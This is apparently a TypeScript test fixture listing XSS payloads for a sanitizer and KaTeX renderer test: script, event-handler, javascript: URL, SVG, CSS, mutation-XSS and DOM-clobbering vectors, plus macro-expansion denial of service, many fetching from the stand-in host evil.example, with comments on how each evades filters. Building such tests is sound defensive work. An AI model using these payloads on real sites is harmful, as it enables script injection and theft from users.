/**
 * Hostile topic content. Every vector, if it ever ran, would open a dialog, set `window.__xss`
 * or fetch from evil.example; the test checks that none of this happens, whichever field of a
 * topic the text arrives in.
 */
const RUN = 'alert(1);window.__xss=1';
/**
 * A foreign host for vectors that fetch instead of running script. Many add an ending such as .js
 * or .css. In xss.test.ts a request to it is aborted and recorded as outside.
 */
const OUT = 'https://evil.example/x';

/**
 * Script elements by different routes: upper case, an outside or data: source, and nesting in svg,
 * math, template or srcdoc. The split one is for filters that delete a tag once: removing the
 * inner script tag joins the halves into a new one. The noscript one depends on the parser: with
 * scripting on, the content ends at the first closing tag and the image after it is real; with
 * scripting off, the same text is only a title value.
 */
const scripts = [
  `<script>${RUN}</script>`,
  `<SCRIPT SRC=${OUT}.js></SCRIPT>`,
  `<script src="data:text/javascript,${RUN}"></script>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `<script type="module">${RUN}</script>`,
  `<svg><script>${RUN}</script></svg>`,
  `<math><mi><script>${RUN}</script></mi></math>`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<template><script>${RUN}</script></template>`,
  `<iframe srcdoc="<script>${RUN}</script>"></iframe>`,
];

/**
 * Each entry is a tag name with its attributes and has to end with the handler, because the script
 * is attached to whatever comes last. Some handlers can fire unaided, such as onerror or onfocus
 * with autofocus; others, such as onclick and onmouseover, need the taps and moves made in
 * xss.test.ts.
 */
const events = [
  'img src=x onerror',
  'img src=data:image/png;base64,iVBORw0KGgo= onload',
  'body onload',
  'svg onload',
  'details open ontoggle',
  'video src=x onerror',
  'audio src=x onerror',
  'input autofocus onfocus',
  'select autofocus onfocus',
  'textarea autofocus onfocus',
  'marquee onstart',
  'div onmouseover',
  'p onclick',
  'span onpointerdown',
  'table background=x onerror',
  'td onclick',
  'object data=x onerror',
  'embed src=x onload',
  'iframe onload',
  'style onload',
  'link rel=stylesheet href=x onload',
  'form onsubmit',
  'button onclick',
  'a href=# onclick',
  'img src=x ONERROR',
  'img/src=x/onerror',
  'fillin onclick',
  'tex onclick',
].map((tag) => {
  // From "img src=x onerror" the name is img and the rest, joined again, is "src=x onerror", which
  // then receives the script as its quoted value. The entry written with slashes has no space, so
  // all of it lands in the name and the rest is empty.
  const [name, ...rest] = tag.split(' ');
  const attrs = rest.join(' ');
  // Cutting the name at the first slash gives img for the closing tag of the slash entry as well.
  // Elements that take no closing tag get one too; the HTML parser ignores it.
  return `<${name} ${attrs}="${RUN}">x</${name?.split('/')[0]}>`;
});

/**
 * Addresses that run script or fetch from outside. Several hide the scheme from a plain text
 * comparison: mixed case, the j written as character reference 106, a tab inside the word, which
 * URL parsing removes, and a leading space, which it trims. The two with backslashes also lead
 * outside, since browsers read a backslash as a slash in http addresses, making them
 * //evil.example. Entries such as srcset, poster and prefetch run nothing and can show up only as
 * outside requests.
 */
const addresses = [
  `<a href="javascript:${RUN}">click</a>`,
  `<a href="JaVaScRiPt:${RUN}">click</a>`,
  `<a href="&#106;avascript:${RUN}">click</a>`,
  `<a href="java&#x09;script:${RUN}">click</a>`,
  `<img src="javascript:${RUN}">`,
  `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${RUN}'/>">`,
  `<img src="data:text/html,<script>${RUN}</script>">`,
  `<audio src="javascript:${RUN}"></audio>`,
  `<audio src="data:audio/mp3;base64,AAAA"></audio>`,
  `<iframe src="javascript:${RUN}"></iframe>`,
  `<iframe src="data:text/html,<script>${RUN}</script>"></iframe>`,
  `<iframe src="${OUT}"></iframe>`,
  `<object data="${OUT}"></object>`,
  `<embed src="${OUT}">`,
  `<form action="javascript:${RUN}"><button>go</button></form>`,
  `<base href="${OUT}/">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  `<link rel="stylesheet" href="${OUT}.css">`,
  `<link rel="prefetch" href="${OUT}">`,
  `<img srcset="${OUT} 1x">`,
  `<picture><source srcset="${OUT}"><img src="x"></picture>`,
  `<video poster="${OUT}"></video>`,
  `<table background="${OUT}"><tr><td>x</td></tr></table>`,
  `<input type="image" src="${OUT}">`,
  `<img src="\\\\evil.example/x">`,
  `<img src="/\\evil.example/y">`,
  `<img src=" javascript:${RUN}">`,
];

/**
 * SVG and MathML bring routes of their own: foreignObject switches back to HTML, links go through
 * xlink:href, and use can pull in a whole document from a data: address. The set element carries
 * onmouseover as the value of attributeName, so a filter that looks only at attribute names does
 * not see a handler.
 */
const svg = [
  `<svg><foreignObject><img src=x onerror="${RUN}"></foreignObject></svg>`,
  `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"/></svg>`,
  `<svg><a xlink:href="javascript:${RUN}"><text y="20">x</text></a></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${RUN}'/></svg>#x"/></svg>`,
  `<svg><image href="${OUT}"/></svg>`,
  `<svg><set attributeName="onmouseover" to="${RUN}"/></svg>`,
  `<svg><style>@import url(${OUT}.css);</style></svg>`,
  `<math><maction actiontype="statusline" xlink:href="javascript:${RUN}">x</maction></math>`,
];

/**
 * Styles that fetch or, in old browsers, run script through expression, behavior or -moz-binding.
 * In the escaped entry the backslash codes 64 and 72 stand for d and r, so the browser reads red
 * and url where the text shows neither word. The image-set entry names its address as a quoted
 * string, so a search for url( misses it.
 */
const css = [
  `<p style="background:url(${OUT})">x</p>`,
  `<p style="background-image:url('javascript:${RUN}')">x</p>`,
  `<p style="color:red;background:url(${OUT})">x</p>`,
  `<p style="width:expression(${RUN})">x</p>`,
  `<p style="behavior:url(${OUT}.htc)">x</p>`,
  `<p style="-moz-binding:url(${OUT}.xml#x)">x</p>`,
  `<p style="color:re\\64;background:u\\72l(${OUT})">x</p>`,
  `<p style="list-style-image:url(${OUT})">x</p>`,
  `<style>@import '${OUT}.css';</style>`,
  `<style>p{background:url(${OUT})}</style>`,
  `<p style="font-family:x;src:url(${OUT})">x</p>`,
  `<span style="content:url(${OUT})">x</span>`,
  `<div style="background-image:image-set('${OUT}' 1x)">x</div>`,
  `<div style="border-image:url(${OUT}) 30">x</div>`,
];

// The rewriting unescapes markup: a lone escaped "<" between two tags turns every escaped "<"
// into a real one, and escaped ">" always. What comes out must still never run.
const rewriting = [
  `<b>&lt;</b>&lt;img src=x onerror=${RUN}&gt;`,
  `<i>&lt;</i>&lt;script&gt;${RUN}&lt;/script&gt;`,
  `<b>&lt;</b>&lt;svg onload=${RUN}&gt;`,
  `&lt;SUB onclick=${RUN}&gt;x&lt;/SUB&gt;`,
  `<u>&lt;</u>&lt;a href="javascript:${RUN}"&gt;x&lt;/a&gt;`,
  `<p>&lt;</p><span>&lt;iframe src=javascript:${RUN}&gt;</span>`,
  `<span class="kiv_fillin" onclick="${RUN}">x</span>`,
  `<span class="kiv_fillin"><img src=x onerror=${RUN}></span>`,
  `<p style='x" onclick="${RUN}'>x</p>`,
  `<p style="color:red' onmouseover='${RUN}">x</p>`,
  `<img src="https://img.example/a.png" alt="x" onerror="${RUN}" alt=">`,
  `<tex></tex><img src=x onerror=${RUN}>`,
  `<tex><img src=x onerror=${RUN}></tex>`,
  `$x$<img src=x onerror=${RUN}>$y$`,
];

// Formulas: KaTeX runs untrusted, so these commands render as errors or plain text.
const formulas = [
  `$\\href{javascript:${RUN}}{x}$`,
  `$\\url{javascript:${RUN}}$`,
  `\\(\\href{${OUT}}{link}\\)`,
  `$$\\htmlClass{x}{y}$$`,
  `$\\htmlId{x}{y}$`,
  `$\\htmlStyle{background:url(${OUT})}{y}$`,
  `$\\htmlData{onclick=${RUN}}{y}$`,
  `$\\includegraphics{${OUT}}$`,
  `$\\def\\a{\\a\\a}\\a$`,
  `$\\def\\b#1{#1#1}\\b{\\b{\\b{\\b{\\b{\\b{\\b{\\b{\\b{\\b{x}}}}}}}}}}$`,
  `\\[\\rule{99999em}{99999em}\\]`,
  `$\\unicode{3C}script$`,
  `$\\text{<img src=x onerror=${RUN}>}$`,
  `<math><annotation-xml encoding="text/html"><img src=x onerror=${RUN}></annotation-xml></math>`,
  `$&lt;img src=x onerror=${RUN}&gt;$`,
];

// Parser differentials that once broke sanitizers.
const mutation = [
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
  `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=${RUN}&gt;">`,
  `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
  `<noembed><img title="</noembed><img src onerror=${RUN}>"></noembed>`,
  `<xmp><img title="</xmp><img src onerror=${RUN}>"></xmp>`,
  `<!--<img src="--><img src=x onerror=${RUN}//">`,
  `<img src="x` + '`' + `onerror=${RUN}">`,
  `<a id="x"></a><a id="x" name="y" href="javascript:${RUN}">clobber</a>`,
  `<img name="getElementById"><img name="createElement">`,
  `<div id="__proto__">x</div><form id="tex"><input name="innerHTML"></form>`,
];

/**
 * The order matters to lesson() in xss.test.ts, which cuts the list into tens and also takes fixed
 * slices: the first 20 are the ten scripts and ten events, the next 20 the other 18 events and two
 * addresses. The formulas here carry their own math delimiters, unlike those in XSS_FORMULAS. Two
 * of them strain the renderer instead of running script: one macro expands into itself without
 * end, the other doubles its content ten times, turning one x into 1024.
 */
export const XSS_VECTORS: readonly string[] = [
  ...scripts,
  ...events,
  ...addresses,
  ...svg,
  ...css,
  ...rewriting,
  ...formulas,
  ...mutation,
];

/** Typed into a fill-in blank or recorded as a judged answer: shown as formulas. */
export const XSS_FORMULAS: readonly string[] = [
  `\\href{javascript:${RUN}}{x}`,
  `\\url{javascript:${RUN}}`,
  `\\htmlStyle{background:url(${OUT})}{y}`,
  `\\includegraphics{${OUT}}`,
  `<img src=x onerror=${RUN}>`,
  `</tex><script>${RUN}</script>`,
];
